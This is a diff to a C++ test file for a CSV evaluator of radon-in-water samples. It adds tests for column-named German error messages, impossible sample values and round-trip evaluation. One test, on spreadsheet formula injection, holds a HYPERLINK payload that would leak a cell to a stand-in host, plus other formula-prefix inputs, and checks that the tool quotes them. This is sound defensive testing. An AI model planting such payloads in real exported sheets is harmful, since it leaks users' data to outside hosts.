@@ -2,10 +2,13 @@
 
 #include <gtest/gtest.h>
 
+#include <cmath>
 #include <string>
 #include <vector>
 
 #include "configuration/configuration_file.h"
+#include "expected_texts.h"
+#include "sheets/configuration_listing.h"
 #include "sheets/csv_record.h"
 #include "test_support.h"
 
@@ -50,7 +53,8 @@ TEST(SampleSheet, EvaluatesEachRowAndCarriesEveryOtherColumn) {
     EXPECT_EQ(results.results,
               std::string(Required) + ",location," + Results + "\n" +
                   "W1,100,130,1,22,1000,\"Brunnen, \"\"Nord\"\"\nam Hang\",1.541,1.541,,,,,,\n"
-                  "W2,100,130,1,22,abc,Süd,,,,,,,,'abc' ist kein gültiger Gleitkommawert.\n");
+                  "W2,100,130,1,22,abc,Süd,,,,,,,,displayed_concentration_bq_m3: 'abc' ist kein "
+                  "gültiger Gleitkommawert.\n");
     EXPECT_EQ(results.summary.rows, 2U);
     EXPECT_EQ(results.summary.failedRows, 1U);
 }
@@ -189,11 +193,13 @@ TEST(SampleSheet, HandlesShortLongAndEmptyRows) {
                                            "\n"
                                            "W2,100,130,1,22,1000,surplus,more\n"
                                            "W3,100,130,1,22,1000\n");
-    EXPECT_EQ(results.results, std::string(Required) + "," + Results + "\n" +
-                                   "W1,100,130,1,22,,,,,,,,,'' ist kein gültiger Gleitkommawert.\n"
-                                   "W2,100,130,1,22,1000,,,,,,,,Die Zeile hat mehr Zellen als die "
-                                   "Kopfzeile.,surplus,more\n"
-                                   "W3,100,130,1,22,1000,1.541,1.541,,,,,,\n");
+    EXPECT_EQ(results.results,
+              std::string(Required) + "," + Results + "\n" +
+                  "W1,100,130,1,22,,,,,,,,,displayed_concentration_bq_m3: '' ist kein "
+                  "gültiger Gleitkommawert.\n"
+                  "W2,100,130,1,22,1000,,,,,,,,Die Zeile hat mehr Zellen als die "
+                  "Kopfzeile.,surplus,more\n"
+                  "W3,100,130,1,22,1000,1.541,1.541,,,,,,\n");
 }
 
 TEST(SampleSheet, AHeaderAloneGivesAHeaderAlone) {
@@ -246,7 +252,7 @@ TEST(SampleSheet, DecayAndUncertaintiesOnlyWhereTheSheetGivesThem) {
                   ",sampled_at,analysed_at,u_displayed_concentration_bq_m3,u_water_volume_ml\n"
                   // W1 is analysed five half-lives after it was sampled: D = 32.
                   "W1,100,130,1,22,1000,2026-03-01T08:00Z,2026-03-20T10:49:12Z,10 %,\n"
-                  "W2,100,130,1,22,1000,,2026-03-01T08:00Z,,\n"
+                  "W2,100,130,1,22,1000,,,,\n"
                   "W3,100,130,1,22,1000,2026-03-01T08:00Z,2026-02-01T08:00Z,,\n"
                   "W4,100,130,1,22,1000,2026-03-01 08:00 MEZ,2026-03-01T08:00Z,,\n");
     EXPECT_EQ(
@@ -256,13 +262,283 @@ TEST(SampleSheet, DecayAndUncertaintiesOnlyWhereTheSheetGivesThem) {
             "\n" +
             "W1,100,130,1,22,1000,2026-03-01T08:00Z,2026-03-20T10:49:12Z,10 %,,1.541,1.541,"
             "32.00000,49.327,4.933,9.865,1333.163,\n"
-            "W2,100,130,1,22,1000,,2026-03-01T08:00Z,,,1.541,1.541,,,0.000,0.000,,\n"
+            "W2,100,130,1,22,1000,,,,,1.541,1.541,,,0.000,0.000,,\n"
             "W3,100,130,1,22,1000,2026-03-01T08:00Z,2026-02-01T08:00Z,,,,,,,,,,Die Analyse "
             "liegt vor der Probenahme.\n"
-            "W4,100,130,1,22,1000,2026-03-01 08:00 MEZ,2026-03-01T08:00Z,,,,,,,,,,'2026-03-01 "
-            "08:00 MEZ' ist keine gültige Zeitangabe.\n");
+            "W4,100,130,1,22,1000,2026-03-01 08:00 MEZ,2026-03-01T08:00Z,,,,,,,,,,\"sampled_at: " +
+            expected::Reported(expected::InvalidTime("2026-03-01 08:00 MEZ")) + "\"\n");
     EXPECT_EQ(results.summary.uncertainInputs,
               std::vector<std::string>{"u_displayed_concentration_bq_m3"});
+}
+
+// The error a sheet's only row gets.
+std::string RowError(const std::string& sheet,
+                     const ConfigurationSource& configurations = NoConfigurations) {
+    SheetOptions options;
+    options.keepRows = true;
+    const SheetResults results = EvaluateSheet(sheet, options, configurations);
+    if (results.rows.size() != 1) {
+        ADD_FAILURE() << "not one row: " << results.results;
+        return {};
+    }
+    return results.rows[0].error;
+}
+
+TEST(SampleSheet, ARowsErrorNamesTheColumnAsTheSheetWroteIt) {
+    // Every column the evaluation reads, the water temperature's name in
+    // the sheet's own case and spaces.
+    const std::string header =
+        "sample,water_volume_ml,air_volume_ml,correction, Water_Temperature_C ,"
+        "displayed_concentration_bq_m3,sampled_at,analysed_at,u_displayed_concentration_bq_m3,"
+        "u_water_volume_ml,u_air_volume_ml,u_water_temperature_c,u_correction\n";
+    const struct {
+        const char* row;
+        std::string error;
+    } rows[] = {
+        {"W1,,130,1,22,1000,,,,,,,", "water_volume_ml: '' ist kein gültiger Gleitkommawert."},
+        {"W1,100,x,1,22,1000,,,,,,,", "air_volume_ml: 'x' ist kein gültiger Gleitkommawert."},
+        {"W1,100,130,1E400,22,1000,,,,,,,", "correction: Gleitkommaüberlauf."},
+        {"W1,100,130,1,warm,1000,,,,,,,",
+         "Water_Temperature_C: 'warm' ist kein gültiger Gleitkommawert."},
+        {"W1,100,130,1,22,1 000,,,,,,,",
+         "displayed_concentration_bq_m3: '1 000' ist kein gültiger Gleitkommawert."},
+        {"W1,100,130,1,22,1000,gestern,2026-03-01T08:00Z,,,,,",
+         "sampled_at: " + expected::Reported(expected::InvalidTime("gestern"))},
+        {"W1,100,130,1,22,1000,2026-03-01T08:00Z,heute,,,,,",
+         "analysed_at: " + expected::Reported(expected::InvalidTime("heute"))},
+        {"W1,100,130,1,22,1000,,,viel,,,,",
+         "u_displayed_concentration_bq_m3: 'viel' ist keine gültige Unsicherheit."},
+        {"W1,100,130,1,22,1000,,,,-1,,,",
+         "u_water_volume_ml: '-1' ist keine gültige Unsicherheit."},
+        {"W1,100,130,1,22,1000,,,,,%,,", "u_air_volume_ml: '%' ist keine gültige Unsicherheit."},
+        {"W1,100,130,1,22,1000,,,,,,,x %", "u_correction: 'x %' ist keine gültige Unsicherheit."},
+        // Failures of no one column stay as they are.
+        {"W1,100,130,1,22,1000,,,,,,1,5,", "Die Zeile hat mehr Zellen als die Kopfzeile."},
+        {"W1,100,130,1,22,1000,2026-03-02T08:00Z,2026-03-01T08:00Z,,,,,",
+         "Die Analyse liegt vor der Probenahme."},
+        {"W1,100,130,1E-10,22,1E308,,,,,,,", "Gleitkommaüberlauf."},
+    };
+    for (const auto& row : rows) {
+        EXPECT_EQ(RowError(header + row.row + "\n"), row.error) << row.row;
+    }
+    // A cell a configuration file fills is named by its column as well.
+    const ConfigurationSource configurations = [](const std::string&) {
+        return TConfigurationRecord{250, 640, 0.987, ""};
+    };
+    EXPECT_EQ(
+        RowError(std::string(Required) + ",configuration\nW1,,x,,22,1000,c.wsa\n", configurations),
+        "air_volume_ml: 'x' ist kein gültiger Gleitkommawert.");
+}
+
+TEST(SampleSheet, ARowGivesBothTimesOrNeither) {
+    const struct {
+        const char *header, *row, *error;
+    } rows[] = {
+        {",sampled_at,analysed_at", "W1,100,130,1,22,1000,2026-03-01T08:00Z,",
+         "Es braucht sampled_at und analysed_at, oder keines von beiden."},
+        {",sampled_at,analysed_at", "W1,100,130,1,22,1000, ,2026-03-01T08:00Z",
+         "Es braucht sampled_at und analysed_at, oder keines von beiden."},
+        // A sheet with one of the two columns only.
+        {",analysed_at", "W1,100,130,1,22,1000,2026-03-01T08:00Z",
+         "Es braucht sampled_at und analysed_at, oder keines von beiden."},
+        {",sampled_at,analysed_at", "W1,100,130,1,22,1000,,", ""},
+        {",analysed_at", "W1,100,130,1,22,1000,", ""},
+    };
+    for (const auto& row : rows) {
+        EXPECT_EQ(RowError(std::string(Required) + row.header + "\n" + row.row + "\n"), row.error)
+            << row.header << " / " << row.row;
+    }
+}
+
+TEST(SampleSheet, RefusesValuesNoWaterSampleCanHave) {
+    const std::string header = std::string(Required) + ",sampled_at,analysed_at\n";
+    const struct {
+        const char *row, *error;
+    } rows[] = {
+        {"W1,0,130,1,22,1000,,", "water_volume_ml: '0' liegt nicht über 0."},
+        {"W1,-100,130,1,22,1000,,", "water_volume_ml: '-100' liegt nicht über 0."},
+        // Too small for a double: the window reads it as 0.
+        {"W1,1E-400,130,1,22,1000,,", "water_volume_ml: '1E-400' liegt nicht über 0."},
+        {"W1,100,-130,1,22,1000,,", "air_volume_ml: '-130' liegt unter 0."},
+        {"W1,100,130,0,22,1000,,", "correction: '0' liegt nicht über 0."},
+        {"W1,100,130,-0.5,22,1000,,", "correction: '-0.5' liegt nicht über 0."},
+        {"W1,100,130,1,-2.1,1000,,",
+         "water_temperature_c: '-2.1' liegt nicht zwischen -2 und 100 °C."},
+        {"W1,100,130,1,100.01,1000,,",
+         "water_temperature_c: '100.01' liegt nicht zwischen -2 und 100 °C."},
+        {"W1,100,130,1,-300,1000,,",
+         "water_temperature_c: '-300' liegt nicht zwischen -2 und 100 °C."},
+        {"W1,100,130,1,1E6,1000,,",
+         "water_temperature_c: '1E6' liegt nicht zwischen -2 und 100 °C."},
+        // Ten half-lives are 3 303 504 s; a year typed wrong is far beyond.
+        {"W1,100,130,1,22,1000,2026-03-01T00:00Z,2026-04-08T05:38:25Z",
+         "analysed_at: die Analyse liegt mehr als zehn Halbwertszeiten (38,235 Tage) nach der "
+         "Probenahme."},
+        {"W1,100,130,1,22,1000,2025-03-02T08:00Z,2026-03-02T09:00Z",
+         "analysed_at: die Analyse liegt mehr als zehn Halbwertszeiten (38,235 Tage) nach der "
+         "Probenahme."},
+        // The edges themselves, no air, and a negative reading, which a monitor's
+        // net reading can be at low levels, are evaluated.
+        {"W1,1E-3,0,1E-3,-2,1000,,", ""},
+        {"W1,100,-0,1,100,-1000,,", ""},
+        {"W1,100,130,1,22,1000,2026-03-01T00:00Z,2026-04-08T05:38:24Z", ""},
+    };
+    for (const auto& row : rows) {
+        EXPECT_EQ(RowError(header + row.row + "\n"), row.error) << row.row;
+    }
+    // Read with the sheet's decimal separator, quoted as written.
+    EXPECT_EQ(RowError("sample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
+                       "displayed_concentration_bq_m3\nW1;100;130;1;100,5;1000\n"),
+              "water_temperature_c: '100,5' liegt nicht zwischen -2 und 100 °C.");
+}
+
+// Records no water sample has, as any 280 bytes read as one.
+const struct {
+    const char* name;
+    TConfigurationRecord record;
+} ImpossibleConfigurations[] = {
+    {"infinite volumes", {HUGE_VAL, -HUGE_VAL, 1, ""}},
+    {"a NaN correction", {100, 130, std::nan(""), ""}},
+    {"no water", {0, 130, 1, ""}},
+    {"negative water", {-100, 130, 1, ""}},
+    {"negative air", {100, -130, 1, ""}},
+    {"no correction", {100, 130, 0, ""}},
+    {"a negative correction", {100, 130, -1, ""}},
+};
+
+TEST(SampleSheet, AConfigurationNoWaterSampleHasFailsItsRowsNamingTheFile) {
+    for (const auto& impossible : ImpossibleConfigurations) {
+        const ConfigurationSource configurations = [&](const std::string&) {
+            return impossible.record;
+        };
+        // Even a row whose own cells leave nothing to fill.
+        for (const char* cells : {",,", "100,130,1"}) {
+            EXPECT_EQ(
+                RowError(std::string(Required) + ",configuration\nW1," + cells + ",22,1000,a.wsa\n",
+                         configurations),
+                "a.wsa: Keine Konfigurationsdatei (Volumen oder Korrektur unmöglich)")
+                << impossible.name;
+        }
+    }
+    // No air is a configuration.
+    const ConfigurationSource airless = [](const std::string&) {
+        return TConfigurationRecord{100, 0, 1, ""};
+    };
+    EXPECT_EQ(RowError(std::string(Required) + ",configuration\nW1,,,,22,1000,a.wsa\n", airless),
+              "");
+}
+
+TEST(ConfigurationListing, RefusesARecordNoWaterSampleHas) {
+    for (const auto& impossible : ImpossibleConfigurations) {
+        try {
+            (void)ConfigurationListingRow("a.wsa", impossible.record);
+            ADD_FAILURE() << impossible.name << " was listed";
+        } catch (const Exception& error) {
+            EXPECT_EQ(std::string(error.what()),
+                      "Keine Konfigurationsdatei (Volumen oder Korrektur unmöglich)")
+                << impossible.name;
+        }
+    }
+    EXPECT_EQ(ConfigurationListingRow("a.wsa", {100, 0, 1, "Luftfrei"}),
+              "a.wsa,100,0,1.00,Luftfrei,\n");
+}
+
+TEST(SampleSheet, ACarriedCellASpreadsheetWouldRunAsAFormulaGetsAQuote) {
+    const struct {
+        const char *cell, *written;
+    } rows[] = {
+        {"\"=HYPERLINK(\"\"http://x/?leak=\"\"&B2;\"\"a\"\")\"",
+         "\"'=HYPERLINK(\"\"http://x/?leak=\"\"&B2;\"\"a\"\")\""},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"+A1", "'+A1"},
+        {"-A1", "'-A1"},
+        {"-", "'-"},
+        {"\tx", "'\tx"},
+        {"\"\rx\"", "\"'\rx\""},
+        // Numbers stay, a negative one too, as do texts a spreadsheet reads
+        // as texts.
+        {"-5", "-5"},
+        {"+1.5E3", "+1.5E3"},
+        {"\t-2", "\t-2"},
+        {" =1", "\" =1\""},
+        {"'=1", "'=1"},
+        {"a=b", "a=b"},
+    };
+    for (const auto& row : rows) {
+        SheetOptions options;
+        options.keepRows = true;
+        const SheetResults results =
+            EvaluateSheet(std::string(Required) + ",notes\nW1,100,130,1,22,1000," + row.cell + "\n",
+                          options, NoConfigurations);
+        EXPECT_EQ(results.results, std::string(Required) + ",notes," + Results +
+                                       "\nW1,100,130,1,22,1000," + row.written +
+                                       ",1.541,1.541,,,,,,\n")
+            << row.cell;
+    }
+    // Read with the sheet's separator; a column the evaluation reads is
+    // carried as well, and the report keeps the cell as typed.
+    SheetOptions options;
+    options.keepRows = true;
+    const SheetResults results = EvaluateSheet(
+        "sample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
+        "displayed_concentration_bq_m3;=note\n=W1;100;130;1;22;-1000,5;-1,5\n-W2;100;130;1;22;"
+        "1000;-1.5\n",
+        options, NoConfigurations);
+    EXPECT_EQ(results.results,
+              "sample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
+              "displayed_concentration_bq_m3;'=note;conversion_factor;water_concentration_bq_l;"
+              "decay_factor;water_concentration_at_sampling_bq_l;standard_uncertainty_bq_l;"
+              "expanded_uncertainty_bq_l;water_concentration_at_sampling_pci_l;error\n"
+              "'=W1;100;130;1;22;-1000,5;-1,5;1,541;-1,542;;;;;;\n"
+              "'-W2;100;130;1;22;1000;'-1.5;1,541;1,541;;;;;;\n");
+    ASSERT_EQ(results.rows.size(), 2U);
+    EXPECT_EQ(results.rows[0].sample, "=W1");
+    EXPECT_EQ(results.rows[1].sample, "-W2");
+
+    // An error that starts with what the sheet held, a configuration's name,
+    // is guarded alike.
+    const ConfigurationSource missing = [](const std::string&) -> TConfigurationRecord {
+        throw EInOutError(FileNotFoundCode);
+    };
+    EXPECT_EQ(Evaluated(std::string(Required) + ",configuration\nW1,,,,22,1000,=x.wsa\n", missing)
+                  .results,
+              std::string(Required) + ",configuration," + Results +
+                  "\nW1,,,,22,1000,'=x.wsa,,,,,,,,'=x.wsa: Datei nicht gefunden.\n");
+}
+
+TEST(SampleSheet, EvaluatingTheResultsGivesTheSameResults) {
+    const std::string sheets[] = {
+        std::string(Required) +
+            ",sampled_at,analysed_at,u_displayed_concentration_bq_m3,notes\n"
+            "W1,100,130,1,22,1000,2026-03-01T08:00Z,2026-03-20T10:49:12Z,10 %,=Nord\n"
+            "W2,100,130,1,22,abc,,,,\"Süd, \"\"alt\"\"\"\n"
+            "W3,100,130,1,22,1000,,,,-\n"
+            "W4,100,130,1,22,1000,,,,x,surplus,more\n"
+            "W5,0,130,1,22,1000,,,,\n",
+        "\xEF\xBB\xBFsample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
+        "displayed_concentration_bq_m3;Ort\r\nW1;100;130;1;22;1000,5;Brunnen\r\n",
+    };
+    for (const std::string& sheet : sheets) {
+        const std::string results = Evaluated(sheet).results;
+        EXPECT_EQ(Evaluated(results).results, results) << sheet;
+    }
+}
+
+TEST(SampleSheet, ReplacesTheColumnsItWritesWhereverTheSheetHasThem) {
+    // A stale error and conversion factor, in another case and place.
+    const SheetResults results = Evaluated(
+        "sample,Error,water_volume_ml,air_volume_ml,correction,water_temperature_c,"
+        "displayed_concentration_bq_m3, conversion_factor ,notes\n"
+        "W1,alt,100,130,1,22,1000,9.999,n\n");
+    EXPECT_EQ(results.results, std::string(Required) + ",notes," + Results +
+                                   "\nW1,100,130,1,22,1000,n,1.541,1.541,,,,,,\n");
+}
+
+TEST(SampleSheet, AnUncertaintyGivenInARowThatFailsStillCountsAsGiven) {
+    const SheetResults results = Evaluated(
+        std::string(Required) + ",u_water_volume_ml,u_correction\nW1,0,130,1,22,1000,1,\n");
+    EXPECT_EQ(results.summary.failedRows, 1U);
+    EXPECT_EQ(results.summary.uncertainInputs, std::vector<std::string>{"u_water_volume_ml"});
 }
 
 TEST(SampleSheet, CarriesACellOfAMillionCharacters) {
@@ -282,7 +558,8 @@ TEST(SampleSheet, KeepsRowsForAReportOnlyWhenAsked) {
     EXPECT_EQ(results.rows[0].sample, "W1");
     EXPECT_EQ(results.rows[0].waterConcentration, "1.541");
     EXPECT_EQ(results.rows[1].line, 3U);
-    EXPECT_EQ(results.rows[1].error, "'x' ist kein gültiger Gleitkommawert.");
+    EXPECT_EQ(results.rows[1].error,
+              "displayed_concentration_bq_m3: 'x' ist kein gültiger Gleitkommawert.");
 }
 
 TEST(CsvRecord, QuotesOnlyTheCellsThatNeedIt) {
